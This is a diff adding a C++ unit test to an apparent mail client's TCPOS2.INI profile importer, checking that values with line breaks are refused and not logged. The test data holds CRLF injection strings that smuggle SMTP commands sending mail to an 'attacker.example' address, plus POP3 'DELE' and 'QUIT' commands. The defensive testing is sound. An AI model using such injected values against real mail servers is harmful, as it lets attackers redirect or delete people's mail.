@@ -208,6 +208,33 @@ TEST_F(TcpipBinding, ReadIniTakesTheCurrentConnectionsServers) {
     }
 }
 
+// Values that go into a protocol command (HELO, USER, PASS) or name a host:
+// one with a line break or a NUL is not taken, and only its key is logged.
+TEST_F(TcpipBinding, DiallerValuesWithLineBreaksAreRefused) {
+    const std::string forged = "evil\r\nMAIL FROM:<jane@example.org>\r\nRCPT TO:<thief@attacker.example>\r\nDATA";
+    writeProfile("TCPOS2.INI", profileBytes({{"CONNECTION", {{"CURRENT_CONNECTION", z("office")}}},
+                                             {"office",
+                                              {{"POPSRVR", z("pop.example.org")},
+                                               {"POP_ID", z("jane\nQUIT")},
+                                               {"POP_PWD", z("pw\r\nDELE 1\r\nDELE 2")},
+                                               {"MAIL_GW", z("smtp.example.org")},
+                                               {"DOMAIN_NAME", z(forged)},
+                                               {"DEFAULT_NEWS", z("news\rQUIT")}}}}));
+    EXPECT_EQ(importTcpos2Ini(), 0);
+    EXPECT_EQ(cfg.POP3server, "pop.example.org");
+    EXPECT_EQ(cfg.SMTPserver, "smtp.example.org");
+    EXPECT_EQ(cfg.POP3user, "olduser");
+    EXPECT_EQ(cfg.POP3pass, "oldpass");
+    EXPECT_EQ(cfg.domain, "old.domain");
+    EXPECT_EQ(cfg.NNTPserver, "old.news");
+    const std::string text = log();
+    for (const char* key : {"POP_ID", "POP_PWD", "DOMAIN_NAME", "DEFAULT_NEWS"})
+        EXPECT_NE(text.find(formatText(txt::settingNotOneLine, std::string(key))), std::string::npos) << key << "\n"
+                                                                                                    << text;
+    EXPECT_EQ(text.find("DELE"), std::string::npos) << text;
+    EXPECT_EQ(text.find("thief"), std::string::npos) << text;
+}
+
 TEST_F(TcpipBinding, DiallerImportResults) {
     const std::string ok = dialProfile();
     std::string badSignature = ok;
